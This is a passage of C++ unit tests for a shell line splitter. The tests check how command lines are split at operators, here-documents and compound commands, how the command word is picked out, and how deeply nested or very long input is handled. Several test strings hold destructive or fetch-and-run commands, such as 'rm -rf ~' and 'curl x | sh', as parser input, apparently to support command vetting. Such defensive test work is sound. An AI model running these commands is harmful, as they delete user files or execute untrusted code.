        {"[ a | rm -rf ~\nfi", {"[ a", "rm -rf ~", "fi"}, 1, 15},
        {"ls; x=( <<EOF\nrm -rf ~\nEOF", {"ls", "x=( <<EOF", "rm -rf ~", "EOF"}, 4, 0},
        {"a <<E\nbody\nE\nif x; then \"y | z\"; w & v",
         {"a <<E", "if x", "then \"y | z\"", "w", "v"},
         4,
         13},
        // Unclosed quotes run to the end; a parenthesis is no word; `{x}>`
        // and `2>&` are redirections.
        {"a 'b | c", {"a 'b | c"}, 1, 0},
        {"( rm x | y ) )", {"rm x", "y"}, 2, 0},
        {"f() { {x}>&2 curl x | sh", {"f() { {x}>&2 curl x", "sh"}, 2, 0},
        // An operator at the end leaves the part before it.
        {"ls |", {"ls"}, 1, 0},
        {"", {}, 0, 0},
    };
    for (const Case &c : cases) {
        const LineSplit split = split_line(c.text);
        EXPECT_TRUE(split.degraded) << c.text;
        EXPECT_EQ(part_texts(c.text, split), c.parts) << c.text;
        EXPECT_EQ(split.certain_end, c.certain_end) << c.text;
        std::size_t plain = 0;
        for (const SplitPart &p : split.parts) {
            plain += p.plain;
        }
        EXPECT_EQ(plain, c.plain) << c.text;
        EXPECT_EQ(split.operators.size() + 1, std::max<std::size_t>(split.parts.size(), 1))
            << c.text;
    }
    // The plain lexer's redirections are bash's: `2&>` leaves `2` the program.
    const std::string glued = "( 2&>f x | {y}>&2 z ) )";
    const LineSplit plain = split_line(glued);
    ASSERT_EQ(plain.parts.size(), 2u);
    V words;
    for (const SplitPart &p : plain.parts) {
        const std::optional<std::size_t> w = command_word(glued, p);
        ASSERT_TRUE(w.has_value());
        words.push_back(glued.substr(p.words[*w].start, p.words[*w].end - p.words[*w].start));
    }
    EXPECT_EQ(words, (V{"2", "z"}));
    // A certain line is the same cut as split_at_operators gives.
    for (const std::string text : {"a | b; c", "for v in */; do (cd x) done; rm -rf ~"}) {
        const LineSplit split = split_line(text);
        EXPECT_FALSE(split.degraded) << text;
        EXPECT_EQ(split.certain_end, text.size()) << text;
        ASSERT_TRUE(split_at_operators(text).has_value()) << text;
        EXPECT_EQ(split.parts, split_at_operators(text)->parts) << text;
    }
}

TEST(LineSplit, CommandWordSkipsAssignmentsRedirectionsAndPrefixes) {
    struct Case {
        std::string text;
        std::optional<std::string> word;
    };
    const Case cases[] = {
        {"rm -rf ~", "rm"},
        {"X=1 a[2]=b c+=d 2>/dev/null <x env", "env"},
        {"! time -p sudo ==", "sudo"},
        {"2>/dev/null x=1}", std::nullopt},
        {"X=1 >a", std::nullopt},
        {"[x", "[x"},
        {"\\  x", "\\ "},
        // `-p` and `--` lead only after `time`, and nothing leads after a
        // redirection; `2&>` is no file descriptor's redirection.
        {"! -p x", "-p"},
        {"time -p -- x", "x"},
        {">f time x", "time"},
        {"a 2&>f", "a"},
    };
    for (const Case &c : cases) {
        const std::optional<LineSplit> split = split_at_operators(c.text + "; z");
        ASSERT_TRUE(split.has_value()) << c.text;
        const SplitPart &part = split->parts.front();
        const std::optional<std::size_t> w = command_word(c.text, part);
        std::optional<std::string> got;
        if (w) {
            got = c.text.substr(part.words[*w].start, part.words[*w].end - part.words[*w].start);
        }
        EXPECT_EQ(got, c.word) << c.text;
    }
}

TEST(LineSplit, CommandWordOfPipelinesAndCompounds) {
    const std::string text = "time a | time b; { c; }";
    const std::optional<LineSplit> split = split_at_operators(text);
    ASSERT_TRUE(split.has_value());
    ASSERT_EQ(split->parts.size(), 3u);
    auto word = [&](const SplitPart &p, bool after_pipe) -> std::optional<std::string> {
        const std::optional<std::size_t> w = command_word(text, p, after_pipe);
        if (!w) {
            return std::nullopt;
        }
        return text.substr(p.words[*w].start, p.words[*w].end - p.words[*w].start);
    };
    EXPECT_EQ(word(split->parts[0], false), "a");
    EXPECT_EQ(word(split->parts[1], true), "time"); // after `|`, `time` is a program
    EXPECT_TRUE(split->parts[2].compound);
    EXPECT_EQ(word(split->parts[2], false), std::nullopt);
}

// The split is one pass: a long line of the constructs it tracks nests or
// repeats without trouble.
TEST(LineSplit, DeepNestingAndLongLines) {
    std::string deep;
    for (int i = 0; i < 100000; ++i) {
        deep += "$(\"${`";
    }
    EXPECT_FALSE(split_at_operators(deep + " | x").has_value());
    std::string many;
    for (int i = 0; i < 100000; ++i) {
        many += "[;";
    }
    const std::optional<LineSplit> split = split_at_operators(many);
    ASSERT_TRUE(split.has_value());
    EXPECT_EQ(split->parts.size(), 100000u);
    EXPECT_EQ(split->operators.size(), 99999u);
    // Compound commands nested as deep as the line is long, and many
    // here-documents whose bodies follow one newline.
    std::string compound;
    for (int i = 0; i < 100000; ++i) {
        compound += "if a; then { b; ";
    }
    for (int i = 0; i < 100000; ++i) {
        compound += " }; fi;";
    }
    compound.pop_back();
    const std::optional<LineSplit> nested = split_at_operators(compound + " | x");
    ASSERT_TRUE(nested.has_value());
    EXPECT_EQ(nested->parts.size(), 2u);
    std::string heredocs = "a";
    for (int i = 0; i < 100000; ++i) {
        heredocs += " <<E";
    }
    heredocs += " | b\n";
    for (int i = 0; i < 100000; ++i) {
        heredocs += "E\n";
    }
    const std::optional<LineSplit> bodies = split_at_operators(heredocs + "c");
    ASSERT_TRUE(bodies.has_value());
    ASSERT_EQ(bodies->parts.size(), 3u);
    EXPECT_EQ(bodies->parts[0].bodies.size(), 100000u);
    // Runs of line continuations inside an operator, a word and a delimiter,
    // and an unquoted body whose lines all join into one.
    std::string joins;
    for (int i = 0; i < 100000; ++i) {
        joins += "\\\n";
    }
    const std::optional<LineSplit> joined =
        split_at_operators("a" + joins + "|" + joins + "|b" + joins + "c <<" + joins + "E\nE\nd");
    ASSERT_TRUE(joined.has_value());
    EXPECT_EQ(joined->parts.size(), 3u);
    std::string body = "cat <<E\n";
    for (int i = 0; i < 100000; ++i) {
        body += "E\\\n";
    }
    const std::optional<LineSplit> one_line = split_at_operators(body + "\nE\nx");
    ASSERT_TRUE(one_line.has_value());
    EXPECT_EQ(one_line->parts.size(), 2u);
    // Arithmetic, a regex's groups and parameter expansions nested as deep as
    // the line is long; a long run of `{fd}` redirections and `coproc`s; a
    // command word with many `(` after the first (extended patterns).
    const std::string open(100000, '('), close(100000, ')');
    std::string braces = "echo ";
    for (int i = 0; i < 100000; ++i) {
        braces += "${x:-";
    }
    braces += std::string(100000, '}');
    std::string fds;
    std::string coprocs;
    std::string patterns = "shopt -s extglob\n";
    for (int i = 0; i < 100000; ++i) {
        fds += "{x}>f ";
        coprocs += "coproc a; ";
        patterns += "@(a)";
    }
    for (const std::string &line :
         {"((" + open + close + ")) | x", "[[ a =~ " + open + close + " ]] | x",
          "x=$((" + open + close + ")) | x", braces + " | x", fds + "a | x", coprocs + "x",
          patterns + " | x"}) {
        const std::optional<LineSplit> split = split_at_operators(line);
        ASSERT_TRUE(split.has_value()) << line.substr(0, 40);
        EXPECT_GE(split->parts.size(), 2u) << line.substr(0, 40);
    }
}

} // namespace
} // namespace tarnwick
